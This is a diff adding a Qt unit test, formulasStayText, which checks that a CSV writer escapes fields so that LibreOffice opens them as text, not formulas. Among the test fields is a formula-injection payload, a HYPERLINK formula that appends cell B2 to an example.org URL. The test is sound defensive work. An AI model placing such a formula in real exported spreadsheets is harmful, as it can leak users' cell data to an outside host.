@@ -1,6 +1,8 @@
 #include "../support/RecordTexts.h"
 #include "CsvReader.h"
 #include "CsvWriter.h"
+#include "Fields.h"
+#include "WorkbookDump.h"
 
 #include <QDir>
 #include <QFile>
@@ -53,6 +55,7 @@ private slots:
     void comesBackFromCalc_data();
     void comesBackFromCalc();
     void datesComeBackFromDateCells();
+    void formulasStayText();
 
 private:
     // Runs soffice to convert `source` into `outdir`; the converted file's path.
@@ -118,6 +121,26 @@ void TestCsvSpreadsheet::datesComeBackFromDateCells()
     QVERIFY(read.unreadable.empty());
     QVERIFY(read.unreadableDates.empty());
     QCOMPARE(textsOf(read.records), textsOf(dated));
+}
+
+// Opened as a user opens it, no field of ours runs as a formula.
+void TestCsvSpreadsheet::formulasStayText()
+{
+    const RecordList formulas{
+        record({"=HYPERLINK(\"http://example.org/?\"&B2,\"Click\")", "+1", "-5", "@SUM(A1)", "=3*3"}),
+        record({"=1+2", "-Choose-", "", "", "-$5.00", "Monthly", "", "", "'=1"})};
+    const QString ours = directory.filePath("formulas.csv");
+    CsvWriter::WriteFile(ours, formulas);
+    const QString opened =
+        convert({"--infilter=" + ReadDetectingTypes}, ours, "xlsx", directory.filePath("formulas"));
+    QVERIFY(!opened.isEmpty());
+    const WorkbookDump sheet = WorkbookDump::Read(opened);
+    for (int row = 1; row <= int(formulas.size()); ++row)
+        for (int column = 0; column < int(Field::Count); ++column) {
+            const WorkbookDump::Cell cell = sheet.CellAt(column, row);
+            QVERIFY2(cell.type != "f", qPrintable(QString("a formula at (%1, %2): %3").arg(column).arg(row).arg(cell.text)));
+        }
+    QCOMPARE(sheet.CellAt(0, 2).text, QString("'=1+2"));
 }
 
 QString TestCsvSpreadsheet::convert(const QStringList& options, const QString& source, const QString& format,
